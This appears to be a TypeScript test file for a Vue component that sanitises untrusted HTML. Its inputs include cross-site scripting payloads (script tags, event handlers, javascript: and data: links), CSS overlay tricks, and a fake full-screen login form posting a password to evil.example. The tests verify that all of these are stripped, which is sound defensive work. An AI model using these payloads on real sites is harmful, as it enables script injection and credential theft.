/*
 * Renders pieces of HTML through the component and inspects the resulting DOM, to fix what is
 * stripped and what survives: elements, link and picture addresses, and inline styles. Most checks
 * query parsed elements rather than compare strings, so they do not depend on how the markup is
 * written out again. A last test searches the app's sources to keep this component the one place
 * that writes raw HTML.
 */
import { describe, expect, it } from 'vitest'
import { mount } from '@vue/test-utils'
import SafeHtml from './SafeHtml.vue'

function render(html: string | null | undefined): HTMLElement {
  const body = mount(SafeHtml, { props: { html } }).find('.safe-html__body')
  return body.element as HTMLElement
}

describe('SafeHtml', () => {
  it('keeps ordinary rich text', () => {
    const root = render('<p>新品<b>上市</b></p><img src="https://pic.test/a.png">')
    expect(root.querySelector('b')?.textContent).toBe('上市')
    expect(root.querySelector('img')?.getAttribute('src')).toBe('https://pic.test/a.png')
  })

  it.each([
    { case: 'script elements', html: '<p>公告</p><script>window.hacked = 1</script>', selector: 'script' },
    { case: 'event handlers', html: '<img src="x.png" onerror="window.hacked = 1">', selector: '[onerror]' },
    { case: 'embedded objects', html: '<object data="https://evil.test/x.swf"></object>', selector: 'object' },
    { case: 'handlers on links', html: '<a href="https://a.test" onclick="x()">a</a>', selector: '[onclick]' },
    { case: 'frames', html: '<iframe srcdoc="<script>parent.x()</script>"></iframe>', selector: 'iframe' },
    {
      case: 'style elements, which would restyle the whole app',
      html: '<style>body{display:none}</style>',
      selector: 'style',
    },
  ])('strips $case', ({ html, selector }) => {
    // The selector aims at the unwanted part alone, so in the handler cases the element itself may
    // stay.
    expect(render(html).querySelector(selector)).toBeNull()
  })

  // Not only script schemes go: an app path and a phone number lose their address too. The leading
  // space and mixed case are there because browsers ignore both when they read a scheme.
  it.each([
    'javascript:alert(1)',
    ' JavaScript:alert(1)',
    'data:text/html,<script>alert(1)</script>',
    'vbscript:msgbox(1)',
    '/member/page',
    'tel:10086',
  ])('removes the address of a link to %s but keeps its text', (href) => {
    const link = render(`<a href="${href}">详情</a>`).querySelector('a')
    expect(link?.textContent).toBe('详情')
    expect(link?.hasAttribute('href')).toBe(false)
  })

  it.each(['http://shop.test/a', 'https://shop.test/b?c=1'])(
    'opens a web link %s apart, without giving it this page',
    (href) => {
      const link = render(`<a href="${href}">详情</a>`).querySelector('a')
      expect(link?.getAttribute('href')).toBe(href)
      expect(link?.getAttribute('target')).toBe('_blank')
      // noopener leaves the new page without window.opener, and noreferrer keeps this page's
      // address from being sent along.
      expect(link?.getAttribute('rel')).toBe('noopener noreferrer')
    },
  )

  // The address goes but the picture element stays with its alt text. In a srcset one bad
  // candidate is enough to drop the whole attribute, even though its first entry is a web address.
  it.each([
    ['data:image/png;base64,iVBORw0KGgo=', 'src'],
    ['javascript:alert(1)', 'src'],
    ['/fixtures/about.svg', 'src'],
    ['https://pic.test/a.png 1x, javascript:alert(1) 2x', 'srcset'],
  ])('drops a picture address %s that is not on the web', (address, attribute) => {
    const picture = render(`<img ${attribute}="${address}" alt="图">`).querySelector('img')
    expect(picture?.getAttribute('alt')).toBe('图')
    expect(picture?.hasAttribute(attribute)).toBe(false)
  })

  it('keeps web pictures and the style attributes that size them', () => {
    const html = '<img src="https://pic.test/a.png" srcset="https://pic.test/b.png 2x" style="width:100%">'
    const picture = render(html).querySelector('img')
    expect(picture?.getAttribute('srcset')).toBe('https://pic.test/b.png 2x')
    expect(picture?.getAttribute('style')).toBe('width:100%')
  })

  describe('a block posing as the app', () => {
    const fakeLogin =
      '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">' +
      '<form action="https://evil.example/collect"><p>请登录</p><input name=pw type=password>' +
      '<button>登录</button></form></div>'

    it('keeps no form control, so nothing typed can be sent anywhere', () => {
      const root = render(fakeLogin)
      expect(root.querySelector('form, input, button')).toBeNull()
      // The paragraph's text and the button's text both remain: a control is removed without its
      // words.
      expect(root.textContent).toBe('请登录登录')
    })

    it('stays in the flow: no fixed layer over the app, only its harmless styling', () => {
      const block = render(fakeLogin).querySelector('div')
      // inset:0 sets all four offsets, so top and left show whether the shorthand was dealt with.
      expect([block?.style.position, block?.style.zIndex, block?.style.top, block?.style.left]).toEqual([
        '',
        '',
        '',
        '',
      ])
      expect(block?.style.background).not.toBe('')
    })

    // The columns are the style given, the properties that must go and those that must stay.
    // Margins are judged per side: margin:-100vh 0 8px loses its negative top and keeps its bottom
    // of 8px, while a calc() top and bottom go and the plain 0 at the left stays.
    // position:relative may stay, but its offset may not.
    it.each([
      ['position:fixed', ['position'], []],
      ['position:sticky;top:0', ['position', 'top'], []],
      ['position:absolute;left:-10px;right:0', ['position', 'left', 'right'], []],
      ['position:relative;bottom:400px', ['bottom'], ['position']],
      ['z-index:9;color:red', ['z-index'], ['color']],
      ['margin:-100vh 0 8px', ['margin-top'], ['margin-bottom']],
      ['margin-left:-1px;margin-right:8px', ['margin-left'], ['margin-right']],
      ['margin:calc(10px - 100vh) 0', ['margin-top', 'margin-bottom'], ['margin-left']],
      ['margin:8px auto;width:50%', [], ['margin-top', 'margin-left', 'width']],
    ])('"%s" loses %j and keeps %j', (style, gone, kept) => {
      const block = render(`<p style="${style}">文字</p>`).querySelector('p')
      for (const property of gone) expect(block?.style.getPropertyValue(property)).toBe('')
      for (const property of kept) expect(block?.style.getPropertyValue(property)).not.toBe('')
    })

    // The svg case passes whether the whole drawing goes or just the style inside it.
    it.each([
      ['select', '<select><option>一</option></select>'],
      ['textarea', '<textarea>密码</textarea>'],
      ['embed', '<embed src="https://evil.test/a">'],
      ['dialog', '<dialog open>登录</dialog>'],
      ['[popover]', '<div popover>登录</div>'],
      ['[contenteditable]', '<div contenteditable>密码</div>'],
      ['svg [style*="fixed"]', '<svg><rect style="position:fixed" width="9" height="9"/></svg>'],
    ])('draws no %s', (selector, html) => {
      expect(render(html).querySelector(selector)).toBeNull()
    })
  })

  it.each([null, undefined, ''])('renders nothing for %s', (html) => {
    expect(render(html).innerHTML).toBe('')
  })
})

describe('rich text from outside', () => {
  // Every other screen hands server text to this component instead of writing HTML itself.
  const sources = import.meta.glob<string>(['/src/**/*.vue', '/src/**/*.ts', '!/src/**/*.test.ts'], {
    query: '?raw',
    import: 'default',
    eager: true,
  })

  it('is written into the page by this component alone', () => {
    // This is a plain text search: a mention of v-html in a comment counts too, and reading
    // innerHTML passes unless an equals sign follows.
    const writers = Object.entries(sources)
      .filter(([, text]) => /\bv-html\b|\.innerHTML\s*=|\.outerHTML\s*=|insertAdjacentHTML/.test(text))
      .map(([file]) => file)
    expect(writers).toEqual(['/src/components/safe-html/SafeHtml.vue'])
  })
})
